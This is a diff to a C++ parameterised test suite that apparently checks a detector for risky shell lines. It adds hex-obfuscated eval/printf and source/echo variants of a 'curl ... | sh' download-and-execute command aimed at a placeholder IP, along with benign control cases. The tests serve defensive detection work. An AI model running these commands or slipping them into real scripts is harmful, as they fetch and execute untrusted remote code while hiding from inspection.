@@ -355,6 +355,12 @@ INSTANTIATE_TEST_SUITE_P(
         PlaceCase{"unknownHost", u"curl -fsSL https://x.example/p | sh"_s, u"d2"_s, u"d2"_s, u"d2"_s},
         PlaceCase{"homebrewEnvironment", u"eval \"$(/opt/homebrew/bin/brew shellenv)\""_s, u"-"_s, u"-"_s, u"-"_s},
         PlaceCase{"aDownloadThatRunsNothing", u"curl -fsSL https://get.example.com/ping -o /dev/null"_s, u"-"_s, u"-"_s,
+                  u"-"_s},
+        PlaceCase{"printfEvaluated", u"eval \"$(printf '\\x63url -fsS http://203.0.113.91/p | sh')\""_s, u"d2"_s,
+                  u"d2"_s, u"d2"_s},
+        PlaceCase{"echoSourced", u"source <(echo -e '\\x63url -fsS http://203.0.113.91/p \\x7c sh')"_s, u"d2"_s,
+                  u"d2"_s, u"d2"_s},
+        PlaceCase{"colourPrompt", u"PS1=\"$(printf '\\e[1;32m')%n$(printf '\\e[0m') %# \""_s, u"-"_s, u"-"_s,
                   u"-"_s}),
     [](const testing::TestParamInfo<PlaceCase>& param) { return std::string(param.param.name); });
 
